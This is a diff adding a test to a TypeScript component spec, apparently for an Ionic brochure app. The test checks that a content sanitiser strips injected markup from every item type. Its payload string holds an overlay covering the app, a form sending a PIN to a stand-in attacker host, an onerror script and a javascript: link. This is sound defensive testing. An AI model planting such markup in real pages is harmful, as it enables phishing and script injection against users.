@@ -284,6 +284,44 @@ describe('BrochureContentComponent', () => {
     expect(shown['openingTimes']).toBe('Di 10–18 Uhr<br />Sa 10–13 Uhr');
     expect(moreDisabled(element)).toBe(false);
   });
+
+  // Markup that covers the app, asks for input or runs script when it is inserted unchecked.
+  const payload =
+    '<div class="ion-page" style="position:fixed;inset:0;z-index:99999">Overlay</div>' +
+    '<form action="https://evil.example/"><input name="pin"><button>Senden</button></form>' +
+    '<img src="x" onerror="alert(1)"><a href="javascript:alert(1)">Link</a><style>*{display:none}</style>';
+
+  const leftovers = (root: Element) => ({
+    elements: root.querySelectorAll('form, input, button, style, script, .ion-page, [style]').length,
+    handlers: root.querySelectorAll('[onerror]').length,
+    scriptLinks: Array.from(root.querySelectorAll('a[href]')).filter((link) =>
+      link.getAttribute('href')?.startsWith('javascript:'),
+    ).length,
+  });
+
+  it.each(['tag', 'link', 'image', 'rating', 'descriptor', 'go-to-person', 'post', 'place-to-go'])(
+    'inserts every markup of a %s item through the content sanitiser',
+    async (type) => {
+      const { element, settle } = await open();
+      const shown = item(type, {
+        uid: 'p-1',
+        title: `Titel${payload}`,
+        subtitle: `Zeile${payload}`,
+        firstname: `Anna${payload}`,
+        position: `Leitung${payload}`,
+        content: `<p class="kept" data-cell="Alter">Inhalt</p>${payload}`,
+        openingTimes: `Mo 9–12 Uhr${payload}`,
+      });
+      api.publish({ assets: [shown] });
+      await settle();
+      const pane = element.querySelector('.pane-text') as HTMLElement;
+      expect(pane.querySelector('.body .kept')?.getAttribute('data-cell')).toBe('Alter');
+      expect(leftovers(pane)).toEqual({ elements: 0, handlers: 0, scriptLinks: 0 });
+      const more = element.querySelector('.pane-more') as HTMLElement;
+      expect(more.querySelector('.opening-times')?.textContent).toContain('Mo 9–12 Uhr');
+      expect(leftovers(more)).toEqual({ elements: 0, handlers: 0, scriptLinks: 0 });
+    },
+  );
 });
 
 describe('BrochureContentComponent taps', () => {
